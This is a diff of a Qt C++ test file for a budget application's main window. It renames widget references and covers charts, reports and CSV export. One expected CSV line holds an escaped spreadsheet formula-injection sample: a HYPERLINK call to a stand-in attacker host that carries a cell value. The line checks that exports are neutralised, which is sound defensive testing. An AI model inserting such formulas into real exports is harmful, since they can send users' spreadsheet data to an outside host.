@@ -74,11 +74,11 @@ private Q_SLOTS:
     void overviewShowsTheYearUpToTheShownMonth()
     {
         TWindowFixture f;
-        TOverviewChart* chart = f.window->Chart2;
+        TOverviewChart* chart = f.ui.chOverview;
         // Never drawn while its page is hidden.
         QVERIFY(chart->Labels().isEmpty());
 
-        f.window->pcMain->setCurrentIndex(3);
+        f.ui.pcMain->setCurrentIndex(3);
         QCOMPARE(chart->Labels(),
                  QStringList({"Apr 2025", "May 2025", "Jun 2025", "Jul 2025", "Aug 2025", "Sep 2025", "Oct 2025",
                               "Nov 2025", "Dec 2025", "Jan 2026", "Feb 2026", "Mar 2026"}));
@@ -102,7 +102,7 @@ private Q_SLOTS:
         QCOMPARE(chart->Values("Expenses").constLast(), 1052.5);
 
         // Another month moves the twelve months.
-        f.window->mcActivityCalendar->setSelectedDate(QDate(2026, 1, 10));
+        f.ui.mcActivityCalendar->setSelectedDate(QDate(2026, 1, 10));
         QCOMPARE(chart->Labels().constFirst(), QStringLiteral("Feb 2025"));
         QCOMPARE(chart->Labels().constLast(), QStringLiteral("Jan 2026"));
         QCOMPARE(chart->Values("Running Total"), Zeros(12));
@@ -111,22 +111,22 @@ private Q_SLOTS:
     void overviewCatchesUpWhenShown()
     {
         TWindowFixture f;
-        f.window->pcMain->setCurrentIndex(3);
-        f.window->pcMain->setCurrentIndex(0);
+        f.ui.pcMain->setCurrentIndex(3);
+        f.ui.pcMain->setCurrentIndex(0);
         f.budget.AddTransactionRow(QDate(2026, 3, 25), 2, 500, f.salary, QStringLiteral("bonus"));
         f.window->MarkStale(TfmMain::StaleAll, true);
         // Hidden: still what it showed.
-        QCOMPARE(f.window->Chart2->Values("Income").constLast(), 2000.0);
-        f.window->pcMain->setCurrentIndex(3);
-        QCOMPARE(f.window->Chart2->Values("Income").constLast(), 2500.0);
+        QCOMPARE(f.ui.chOverview->Values("Income").constLast(), 2000.0);
+        f.ui.pcMain->setCurrentIndex(3);
+        QCOMPARE(f.ui.chOverview->Values("Income").constLast(), 2500.0);
     }
 
     void periodLines()
     {
         TWindowFixture f;
         QCOMPARE(f.window->TransactionsReport().period, QStringLiteral("March, 2026"));
-        Search(f.window->edSearch, QStringLiteral("market"));
-        f.window->mcActivityCalendar->setSelectedDate(QDate(2026, 3, 18));
+        Search(f.ui.edSearch, QStringLiteral("market"));
+        f.ui.mcActivityCalendar->setSelectedDate(QDate(2026, 3, 18));
         f.window->mcActivityCalendarDblClick();
         QVERIFY(f.window->DayMode());
         const TReport transactions = f.window->TransactionsReport();
@@ -135,9 +135,9 @@ private Q_SLOTS:
 
         // The summary adds up the whole month of the Categories page's rows,
         // and says so, whatever the Transactions page shows.
-        f.window->pcMain->setCurrentIndex(2);
+        f.ui.pcMain->setCurrentIndex(2);
         QCOMPARE(f.window->CategorySummaryReport().period, QStringLiteral("March, 2026"));
-        Search(f.window->edSearchCategories, QStringLiteral("sal"));
+        Search(f.ui.edSearchCategories, QStringLiteral("sal"));
         const TReport summary = f.window->CategorySummaryReport();
         QCOMPARE(summary.period, QStringLiteral("March, 2026, search for \"sal\""));
         QCOMPARE(summary.rows.size(), 1);
@@ -160,11 +160,11 @@ private Q_SLOTS:
         // `catid` is the test's own SQL literal, never the user's text.
         f.budget.module->Connection().dbConnection.Execute(
             QStringLiteral("UPDATE transactions SET catid=%1 WHERE tid=:tid").arg(catid), {{"tid", tid}});
-        f.window->pcMain->setCurrentIndex(2);
+        f.ui.pcMain->setCurrentIndex(2);
         f.window->MarkStale(TfmMain::StaleAll, true);
 
         // The Categories page: sorted by name, the row comes first, named and typed.
-        TDataGrid* grid = f.window->grCategories;
+        TDataGrid* grid = f.ui.grCategories;
         grid->SetSort({{QStringLiteral("name"), false}});
         const QAbstractItemModel* model = grid->model();
         const int nameColumn = grid->ColumnOfField(QStringLiteral("name"));
@@ -178,7 +178,7 @@ private Q_SLOTS:
         QVERIFY(ExportedCsv(*f.window, QStringLiteral("Categories"))
                     .contains(QStringLiteral("None,(no category),1,,7.50,,7.50,7.50")));
 
-        f.window->pcMain->setCurrentIndex(0);
+        f.ui.pcMain->setCurrentIndex(0);
         QVERIFY(ExportedCsv(*f.window, QStringLiteral("Transactions"))
                     .contains(QStringLiteral("3/9/2026,(no category),,7.50,loose")));
         const TReport transactions = f.window->TransactionsReport();
@@ -193,7 +193,7 @@ private Q_SLOTS:
         for (int day = 1; day <= 28; ++day)
             f.budget.AddTransactionRow(QDate(2026, 3, day), 1, day, f.food, QStringLiteral("item, %1").arg(day));
         f.window->MarkStale(TfmMain::StaleAll, true);
-        TDataGrid* grid = f.window->grTransactions;
+        TDataGrid* grid = f.ui.grTransactions;
         // A list longer than the grid shows, whatever size the window opened at.
         grid->setFixedHeight(grid->verticalHeader()->defaultSectionSize() * 12);
         QApplication::processEvents();
@@ -252,7 +252,7 @@ private Q_SLOTS:
                  "3/22/2026,(no category),25.00,,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"click\"\")\"",
                  "3/23/2026,(no category),,1.00,'-2+3: +cmd"}));
 
-        f.window->pcMain->setCurrentIndex(2);
+        f.ui.pcMain->setCurrentIndex(2);
         const QStringList categories = ExportedCsv(*f.window, QStringLiteral("Categories"));
         const QStringList food = categories.filter(QRegularExpression(QStringLiteral("^Expense,Food,")));
         QVERIFY2(food.size() == 1, qPrintable(categories.join(QLatin1Char('\n'))));
@@ -276,7 +276,7 @@ private Q_SLOTS:
         QFETCH(QString, action);
         QFETCH(QString, title);
         TWindowFixture f;
-        f.window->pcMain->setCurrentIndex(page);
+        f.ui.pcMain->setCurrentIndex(page);
         QString shown;
         WhenModalNamed(QStringLiteral("fmPrintPreview"), [&shown](QDialog* dialog) {
             shown = dialog->windowTitle();
